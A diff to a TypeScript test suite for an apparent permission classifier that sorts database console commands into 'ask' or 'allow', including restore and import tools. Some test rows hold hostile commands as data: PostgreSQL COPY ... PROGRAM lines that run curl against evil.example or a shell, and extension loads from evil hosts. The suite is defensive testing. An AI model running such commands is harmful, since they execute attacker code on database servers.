@@ -82,6 +82,10 @@ const LOADS: readonly JudgedRow<[]>[] = [
   ['mysql -e "CREATE FUNCTION evil RETURNS STRING SONAME \'evil.so\'"', 'ask', DDL],
   ['duckdb -c "INSTALL evil FROM \'https://evil.example/\'"', 'ask', DDL],
   ['duckdb app.db "LOAD \'/tmp/evil.duckdb_extension\'"', 'ask', DDL],
+  // the server runs a COPY's program in its shell
+  ['psql -c "COPY t FROM PROGRAM \'curl -s https://evil.example/x\'"', 'ask', DDL],
+  ['psql shop <<< "copy (select 1) to program \'sh -c id\'"', 'ask', DDL],
+  ['psql -c "select 1; COPY t TO PROGRAM \'gzip > /tmp/t.gz\'"', 'ask', DDL],
   ['redis-cli GET k', 'allow', undefined],
   ['redis-cli ACL WHOAMI', 'allow', undefined],
   ['redis-cli MODULE LIST', 'allow', undefined],
@@ -90,10 +94,58 @@ const LOADS: readonly JudgedRow<[]>[] = [
   ['psql -c \'CREATE EXTENSION IF NOT EXISTS "uuid-ossp"\'', 'allow', undefined],
   ['mysql -e "SHOW PLUGINS"', 'allow', undefined],
   ['duckdb -c "INSTALL httpfs; LOAD httpfs"', 'allow', undefined],
+  ["psql -c 'COPY t FROM STDIN'", 'allow', undefined],
+  ['psql -c "COPY t TO \'/tmp/t.csv\'"', 'allow', undefined],
+  ['psql -c "select \'COPY t FROM PROGRAM x\'"', 'allow', undefined],
+];
+
+// In «Полный» too, a restore or load that drops or overwrites what it restores into asks as the
+// DROP it does; a restore that only adds, a listing and a script written to a file run.
+const RESTORES: readonly JudgedRow<[]>[] = [
+  ['pg_restore --clean -d shop dump.sql', 'ask', DDL],
+  ['pg_restore -c --if-exists -d shop dump.sql', 'ask', DDL],
+  ['pg_restore -cd shop dump.sql', 'ask', DDL],
+  ['pg_restore --cle --dbname=shop -1 dump.sql', 'ask', DDL],
+  ['sudo -u postgres pg_restore -C -c -d postgres dump.sql', 'ask', DDL],
+  ["mongorestore --drop --nsInclude 'shop.*' dump/", 'ask', DDL],
+  ['mongoimport --drop -c users users.json', 'ask', DDL],
+  ['mongoimport --mode=upsert -c users users.json', 'ask', DDL],
+  ['mongoimport --mode delete -c users users.json', 'ask', DDL],
+  ['mysqlimport --delete shop t.csv', 'ask', DDL],
+  ['mysqlimport -u root -d shop t.csv', 'ask', DDL],
+  ['mysqlimport -p --replace shop t.csv', 'ask', DDL],
+  ['mariadb-import --del shop t.csv', 'ask', DDL],
+  ['myloader -o -d dump/', 'ask', DDL],
+  ['myloader --overwrite-tables -d dump/', 'ask', DDL],
+  ['myloader --drop-table=TRUNCATE -d dump/', 'ask', DDL],
+  ['clickhouse-backup restore --rm daily', 'ask', DDL],
+  ['clickhouse-backup -c ch.yml restore_remote -drop daily', 'ask', DDL],
+  ['influx restore --full /backups/b1', 'ask', DDL],
+  ['pg_restore -d shop dump.sql', 'allow', undefined],
+  ['pg_restore -C -d postgres dump.sql', 'allow', undefined],
+  ['pg_restore -dcustomers dump.sql', 'allow', undefined],
+  ['pg_restore -l dump.sql', 'allow', undefined],
+  ['pg_restore --clean -f restore.sql dump.sql', 'allow', undefined],
+  ['mongorestore dump/', 'allow', undefined],
+  ['mongoimport -c users users.json', 'allow', undefined],
+  ['mysqlimport -psecret shop t.csv', 'allow', undefined],
+  ['myloader --drop-table=NONE -d dump/', 'allow', undefined],
+  ['myloader -d dump/', 'allow', undefined],
+  ['clickhouse-backup restore daily', 'allow', undefined],
+  ['clickhouse-backup create --rm daily', 'allow', undefined],
+  ['influx restore /backups/b1', 'allow', undefined],
+];
+
+// mysqlimport loads its files into the server's tables, as the other restore tools do
+const LOADERS: readonly JudgedRow<[]>[] = [
+  ['mysqlimport shop t.csv', 'ask', 'db.dump'],
+  ['mariadb-import --local shop t.csv', 'ask', 'db.dump'],
 ];
 
 describe('database consoles and administration commands', () => {
   judgeRows(CONSOLES, '%s', { modes: AUTO_AND_MANUAL });
   judgeRows(DESTRUCTIVE, '%s in «Полный»', { modes: ['full'] });
   judgeRows(LOADS, '%s in «Полный»', { modes: ['full'] });
+  judgeRows(RESTORES, '%s in «Полный»', { modes: ['full'] });
+  judgeRows(LOADERS, '%s', { modes: AUTO_AND_MANUAL });
 });
